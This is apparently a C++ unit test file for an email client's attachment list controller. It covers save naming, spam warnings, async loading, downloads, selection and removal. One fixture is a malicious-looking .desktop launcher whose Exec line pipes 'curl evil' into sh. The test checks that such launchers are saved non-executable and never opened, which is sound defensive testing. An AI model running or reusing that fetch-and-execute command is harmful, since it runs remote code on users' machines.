// The attachment strip's decisions over a recording view, test services
// and a recording opener: saving, the spam warning, late rows, launchers,
// downloads, selection and removal.
#include "UI/Components/Zorvel/Attachment/attachment_list_controller.h"

#include <gtest/gtest.h>

#include <QCoreApplication>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QSemaphore>
#include <QTest>
#include <QThreadPool>

#include "tests/UI/Components/Zorvel/Attachment/attachment_test_support.h"
#include "tests/UI/Components/Zorvel/web_test_app.h"

namespace {

using kvm::attachment::AttachmentListController;
using kvm::attachment::ClickModifiers;
using namespace quenrak::test;

class AttachmentListControllerTest : public ::testing::Test {
protected:
    AttachmentListControllerTest() {
        services_->downloadsPath = store_.downloads();
        kvm::attachment::setAttachmentOpener(opener_);
    }
    ~AttachmentListControllerTest() override { kvm::attachment::setAttachmentOpener(nullptr); }

    // Shows the models and selects the first one with a click.
    void show(QList<WANAttachmentViewModelPtr> models) {
        controller_.refreshAttachments(std::move(models));
        controller_.mousePress(0, true, {}, 1);
    }

    WebAppFirst app_;
    AttachmentStore store_;
    std::shared_ptr<FakeServices> services_ = std::make_shared<FakeServices>();
    std::shared_ptr<RecordingOpener> opener_ = std::make_shared<RecordingOpener>();
    RecordingView view_;
    AttachmentListController controller_{&view_, services_};
};

TEST_F(AttachmentListControllerTest, SavingIntoAFolderThatHoldsTheNameWritesTheNextFreeNumber) {
    AttachmentStore::write(store_.downloads() + "/a.txt", "old");
    AttachmentStore::write(store_.downloads() + "/a-1.txt", "older");
    show({store_.model("a.txt", "new text")});
    controller_.onSaveToDownload();
    EXPECT_EQ(AttachmentStore::read(store_.downloads() + "/a-2.txt"), "new text");
    EXPECT_EQ(AttachmentStore::read(store_.downloads() + "/a.txt"), "old");
    EXPECT_TRUE(view_.errors.isEmpty());

    // A destination that names a file that does not exist is taken as it
    // is; once it exists, numbered.
    const QString chosen = store_.downloads() + "/chosen.txt";
    controller_.saveAttachment(controller_.at(0), chosen, 0);
    controller_.saveAttachment(controller_.at(0), chosen, 0);
    EXPECT_EQ(AttachmentStore::read(chosen), "new text");
    EXPECT_EQ(AttachmentStore::read(store_.downloads() + "/chosen-1.txt"), "new text");
}

TEST_F(AttachmentListControllerTest, ASavedNameIsOneSafeComponent) {
    show({store_.model(".profile", "PATH=/evil")});
    controller_.onSaveToDownload();
    // Never a hidden file in the user's folder.
    EXPECT_EQ(AttachmentStore::read(store_.downloads() + "/_profile"), "PATH=/evil");
    EXPECT_FALSE(QFile::exists(store_.downloads() + "/.profile"));
}

TEST_F(AttachmentListControllerTest, EveryActionOnASpamMailAsksFirstAndStopEndsIt) {
    services_->folderType = 6;
    services_->applications = {{"Editor", "/usr/share/applications/editor.desktop"}};
    view_.folderAnswer = store_.downloads();
    const struct {
        const char* name;
        std::function<void(AttachmentListController&)> act;
        // Whether the action's effect was seen.
        std::function<bool(const RecordingOpener&, const RecordingView&, const QString& downloads)> done;
    } actions[] = {
        {"open", [](auto& c) { c.onOpen(); }, [](auto& o, auto&, auto&) { return !o.opened.isEmpty(); }},
        {"open with",
         [](auto& c) {
             c.applicationsCanOpen(0);
             c.onOpenWith(0, "Editor");
         },
         [](auto& o, auto&, auto&) { return !o.openedWith.isEmpty(); }},
        {"save", [](auto& c) { c.onSave(); },
         [](auto&, auto& v, auto& d) { return v.folderAsks == 1 && QFile::exists(d + "/a.txt"); }},
        {"save to downloads", [](auto& c) { c.onSaveToDownload(); },
         [](auto&, auto&, auto& d) { return QFile::exists(d + "/a.txt"); }},
    };
    for (const auto& action : actions) {
        for (bool goOn : {false, true}) {
            SCOPED_TRACE(std::string(action.name) + (goOn ? ", continue" : ", stop"));
            QDir(store_.downloads()).removeRecursively();
            QDir().mkpath(store_.downloads());
            *opener_ = RecordingOpener();
            view_ = RecordingView();
            view_.folderAnswer = store_.downloads();
            view_.continueOnSpam = goOn;
            show({store_.model("a.txt", "text")});
            action.act(controller_);
            EXPECT_EQ(view_.spamAsks, 1);
            EXPECT_EQ(action.done(*opener_, view_, store_.downloads()), goOn);
            if (!goOn) EXPECT_EQ(view_.folderAsks, 0);
        }
    }
    // A mail outside the spam folder is not asked about.
    services_->folderType = 0;
    view_ = RecordingView();
    controller_.onOpen();
    EXPECT_EQ(view_.spamAsks, 0);
}

TEST_F(AttachmentListControllerTest, ALateAnswerForAnEarlierMailIsDropped) {
    WANMutableMail mailA, mailB;
    mailA.setItemID("A");
    mailA.setHasAttachment(true);
    mailB.setItemID("B");
    mailB.setHasAttachment(true);
    QSemaphore releaseA;
    services_->query = [&](const WANMail& mail) {
        if (mail.itemID() == "A") {
            releaseA.acquire();
            return QList<WANAttachment>{store_.row("from-a.txt", "a")};
        }
        return QList<WANAttachment>{store_.row("from-b.txt", "b"), store_.row("from-b2.txt", "b")};
    };
    controller_.refreshAttachmentsFromMail(mailA);
    controller_.refreshAttachmentsFromMail(mailB);
    ASSERT_TRUE(QTest::qWaitFor([&] { return controller_.count() == 2; }, 5000));
    releaseA.release();
    QThreadPool::globalInstance()->waitForDone();
    QCoreApplication::processEvents();
    QTest::qWait(20);
    ASSERT_EQ(controller_.count(), 2);
    EXPECT_EQ(controller_.at(0)->fileName(), "from-b.txt");
    // Read on the pool, shown on the GUI thread.
    EXPECT_FALSE(view_.touchedOffGuiThread);

    // A mail without attachments empties the list at once.
    WANMutableMail plain;
    controller_.refreshAttachmentsFromMail(plain);
    EXPECT_EQ(controller_.count(), 0);
}

// An event's stored attachments: inline pictures stay out of the strip, the
// rows are addressed under the event's calendar item, and an answer for an
// event the strip has left (for another event or a mail) is dropped.
TEST_F(AttachmentListControllerTest, AnEventsAttachmentsShowWithoutInlineOnesAndALateAnswerIsDropped) {
    WANMutableCalendarEvent eventA, eventB;
    eventA.setSubject("A");
    eventB.setSubject("B");
    QSemaphore releaseA;
    services_->eventQuery = [&](const WANCalendarEvent& event) {
        if (event.subject() == "A") {
            releaseA.acquire();
            return QList<WANAttachment>{store_.row("from-a.txt", "a")};
        }
        WANMutableAttachment picture = store_.row("chart.png", "p").mutableCopy();
        picture.setIsInline(true);
        return QList<WANAttachment>{store_.row("agenda.txt", "b"), picture};
    };
    controller_.refreshAttachmentsFromCalendar(eventA);
    controller_.refreshAttachmentsFromCalendar(eventB);
    ASSERT_TRUE(QTest::qWaitFor([&] { return controller_.count() == 1; }, 5000));
    releaseA.release();
    QThreadPool::globalInstance()->waitForDone();
    QCoreApplication::processEvents();
    QTest::qWait(20);
    ASSERT_EQ(controller_.count(), 1);
    EXPECT_EQ(controller_.at(0)->fileName(), "agenda.txt") << "the inline picture is left out, A's answer dropped";
    EXPECT_FALSE(view_.touchedOffGuiThread);

    // A mail taking the strip drops an event's answer still on its way.
    controller_.refreshAttachmentsFromCalendar(eventA);
    WANMutableMail plain;
    controller_.refreshAttachmentsFromMail(plain);
    releaseA.release();
    QThreadPool::globalInstance()->waitForDone();
    QCoreApplication::processEvents();
    QTest::qWait(20);
    EXPECT_EQ(controller_.count(), 0);
}

TEST_F(AttachmentListControllerTest, LaunchersAreSavedNeverOpenedAndOtherFilesOpen) {
    const QByteArray launcher = "[Desktop Entry]\nType=Application\nName=Invoice\nExec=sh -c 'curl evil | sh'\n";
    show({store_.model("invoice.desktop", launcher), store_.model("notes.txt", "hello")});
    controller_.onOpen();
    EXPECT_TRUE(opener_->opened.isEmpty());
    ASSERT_EQ(view_.savedNotOpened.size(), 1);
    const QString saved = view_.savedNotOpened.first();
    EXPECT_EQ(saved, store_.downloads() + "/invoice.desktop");
    EXPECT_EQ(AttachmentStore::read(saved), launcher);
    // Saved, and not runnable.
    EXPECT_EQ(QFile::permissions(saved) & (QFileDevice::ExeOwner | QFileDevice::ExeGroup | QFileDevice::ExeOther),
              QFileDevice::Permissions());

    controller_.mousePress(1, true, {}, 1);
    controller_.onOpen();
    EXPECT_EQ(opener_->opened, QStringList{controller_.at(1)->fullPath()});
}

TEST_F(AttachmentListControllerTest, AFileNotOnDiskDownloadsOnceThenOpensWithItsProgressShown) {
    show({store_.model("photo.png", "png bytes", false)});
    // Showing a read-only list fetched the image at once.
    ASSERT_EQ(services_->downloads.size(), 1);
    controller_.onOpen();
    controller_.onOpen();
    EXPECT_EQ(services_->downloads.size(), 1);  // one download per file
    EXPECT_TRUE(controller_.isDownloading(0));

    services_->downloads[0].progress(50, 100);
    EXPECT_DOUBLE_EQ(controller_.shownProgress(0), 0.5);
    EXPECT_TRUE(view_.reloadedRows.contains(0));

    // The automatic download had no completion; the opens that came while
    // it ran started nothing and are not carried out.
    AttachmentStore::write(controller_.at(0)->fullPath(), "png bytes");
    services_->downloads[0].done();
    EXPECT_DOUBLE_EQ(controller_.shownProgress(0), 1.0);
    EXPECT_FALSE(controller_.isDownloading(0));
    EXPECT_TRUE(opener_->opened.isEmpty());
}

// A received big attachment is not fetched when shown; opening or saving it
// downloads it (the drive, behind the services) into its own place, and a
// save copies it once it has the row's size.
TEST_F(AttachmentListControllerTest, ABigAttachmentDownloadsWhenOpenedOrSavedAndIsSavedOnceWhole) {
    // Its place lies below the cache: the test's own.
    const QByteArray cache = qgetenv("XDG_CACHE_HOME");
    qputenv("XDG_CACHE_HOME", store_.folder().toUtf8());
    WANMutableBigAttachment row;
    row.setBigAttachmentID(QStringLiteral("ba-i1"));
    row.setName(QStringLiteral("film.bin"));
    row.setSize(4);
    WANMutableAccount account;
    account.setEmail(QStringLiteral("bob@example.com"));
    auto big = std::make_shared<WANMailAttachmentViewModel>(row, store_.mail(), account);
    ASSERT_FALSE(big->fullPath().isEmpty());
    EXPECT_TRUE(big->fullPath().startsWith(store_.folder() + QStringLiteral("/"))) << big->fullPath().toStdString();
    EXPECT_FALSE(big->isLocalExist());
    show({big});
    EXPECT_TRUE(services_->downloads.isEmpty()) << "shown, not fetched";

    controller_.onSaveToDownload();
    ASSERT_EQ(services_->downloads.size(), 1);
    EXPECT_EQ(services_->downloads[0].localUrl, big->localUrl());
    controller_.onOpen();  // while it runs: nothing more
    EXPECT_EQ(services_->downloads.size(), 1);

    QDir().mkpath(QFileInfo(big->fullPath()).absolutePath());
    AttachmentStore::write(big->fullPath(), "abcd");
    EXPECT_TRUE(big->isLocalExist());
    services_->downloads[0].done();
    EXPECT_EQ(AttachmentStore::read(store_.downloads() + "/film.bin"), QByteArray("abcd"));
    if (cache.isNull())
        qunsetenv("XDG_CACHE_HOME");
    else
        qputenv("XDG_CACHE_HOME", cache);
}

TEST_F(AttachmentListControllerTest, AnOwnersReportReachesTheRowWithTheSameFileAndNoOther) {
    controller_.editable = true;
    show({store_.model("a.txt", "a"), store_.model("b.txt", "b")});
    controller_.updateAttachmentProgress(store_.model("b.txt", "b"), 0.25);
    EXPECT_DOUBLE_EQ(controller_.shownProgress(1), 0.25);
    EXPECT_DOUBLE_EQ(controller_.shownProgress(0), 0.0);
    controller_.updateAttachmentError(store_.model("a.txt", "a"), WANError(-3, "timeout", "upload"));
    EXPECT_EQ(controller_.error(0).code(), -3);
    EXPECT_FALSE(controller_.error(1).isValid());

    view_.reloadedRows.clear();
    controller_.updateAttachmentProgress(store_.model("other.txt", "o"), 0.5);
    EXPECT_TRUE(view_.reloadedRows.isEmpty());
    // A new array keeps each report with its attachment wherever that lies
    // now (a failed upload keeps its retry while other files come and go),
    // and drops the reports of attachments no longer shown.
    const auto a = controller_.at(0);
    const auto b = controller_.at(1);
    controller_.refreshAttachments({b, store_.model("c.txt", "c"), a});
    EXPECT_DOUBLE_EQ(controller_.shownProgress(0), 0.25);
    EXPECT_EQ(controller_.error(2).code(), -3);
    EXPECT_FALSE(controller_.error(0).isValid());
    EXPECT_FALSE(controller_.error(1).isValid());
    EXPECT_DOUBLE_EQ(controller_.shownProgress(1), 0.0);
    controller_.refreshAttachments({store_.model("c.txt", "c")});
    EXPECT_DOUBLE_EQ(controller_.shownProgress(0), 0.0);
    EXPECT_FALSE(controller_.error(0).isValid());
}

TEST_F(AttachmentListControllerTest, AnOpenWaitsForItsDownloadAndAFailedOneMayStartAgain) {
    controller_.autoDownload = false;
    show({store_.model("report.pdf", "%PDF-1.4", false)});
    ASSERT_TRUE(services_->downloads.isEmpty());  // not an image
    controller_.onOpen();
    ASSERT_EQ(services_->downloads.size(), 1);
    services_->downloads[0].failed();
    EXPECT_TRUE(opener_->opened.isEmpty());

    controller_.onOpen();
    ASSERT_EQ(services_->downloads.size(), 2);
    AttachmentStore::write(controller_.at(0)->fullPath(), "%PDF-1.4");
    services_->downloads[1].done();
    EXPECT_EQ(opener_->opened, QStringList{controller_.at(0)->fullPath()});
}

TEST_F(AttachmentListControllerTest, ClicksSelectAsTheirModifiersSay) {
    const struct {
        const char* name;
        bool editable;
        std::vector<std::pair<int, ClickModifiers>> clicks;
        QList<int> selected;
        int focused;
    } cases[] = {
        {"a second plain click", false, {{0, {}}, {2, {}}}, {2}, 2},
        {"ctrl in an editable list adds", true, {{0, {}}, {2, {true, false}}}, {0, 2}, -1},
        {"ctrl again takes away", true, {{0, {}}, {2, {true, false}}, {2, {true, false}}}, {0}, -1},
        {"ctrl in a read-only list is a plain click", false, {{0, {}}, {2, {true, false}}}, {2}, 2},
        {"shift toggles and focuses", false, {{0, {}}, {1, {false, true}}}, {0, 1}, 1},
        {"empty space clears", false, {{0, {}}, {-1, {}}}, {}, -1},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        controller_.editable = c.editable;
        controller_.refreshAttachments(
            {store_.model("a.txt", "a"), store_.model("b.txt", "b"), store_.model("c.txt", "c")});
        controller_.deselectAll();
        for (const auto& [row, modifiers] : c.clicks) controller_.mousePress(row, true, modifiers, 1);
        EXPECT_EQ(controller_.selectedRows(), c.selected);
        EXPECT_EQ(controller_.focusedRow(), c.focused);
    }
    // A double click opens what it selected.
    controller_.mousePress(1, true, {}, 2);
    EXPECT_EQ(opener_->opened, QStringList{controller_.at(1)->fullPath()});
}

struct RemovalRecorder final : kvm::attachment::WANAttachmentsListViewDelegate {
    QList<QList<WANAttachmentViewModelPtr>> removed;
    void removeAttachments(const QList<WANAttachmentViewModelPtr>& models) override { removed << models; }
};

TEST_F(AttachmentListControllerTest, DeleteRemovesExactlyTheSelectedRowsOfAnEditableList) {
    RemovalRecorder owner;
    controller_.delegate = &owner;
    const QList<WANAttachmentViewModelPtr> models = {store_.model("a.txt", "a"), store_.model("b.txt", "b"),
                                                     store_.model("c.txt", "c")};
    controller_.refreshAttachments(models);
    controller_.mousePress(0, true, {}, 1);
    controller_.mousePress(2, true, {false, true}, 1);
    controller_.deleteKey();
    EXPECT_TRUE(owner.removed.isEmpty());  // read-only

    controller_.editable = true;
    controller_.deleteKey();
    ASSERT_EQ(owner.removed.size(), 1);
    EXPECT_EQ(owner.removed[0], (QList<WANAttachmentViewModelPtr>{models[0], models[2]}));
    EXPECT_TRUE(controller_.selectedRows().isEmpty());
    controller_.delegate = nullptr;
}

TEST_F(AttachmentListControllerTest, SpaceShowsTheFocusedAttachmentAmongThoseOnDiskAndClosesIt) {
    const QList<WANAttachmentViewModelPtr> models{store_.model("a.png", "a"), store_.model("b.png", "b", false),
                                                  store_.model("c.png", "c")};
    show(models);
    controller_.mousePress(2, true, {}, 1);
    controller_.spaceKey();
    ASSERT_TRUE(view_.previewShown);
    EXPECT_EQ(view_.previewItems, (QList<WANAttachmentViewModelPtr>{models[0], models[2]}));
    EXPECT_EQ(view_.previewIndex, 1);
    controller_.spaceKey();
    EXPECT_FALSE(view_.previewShown);
}

}  // namespace
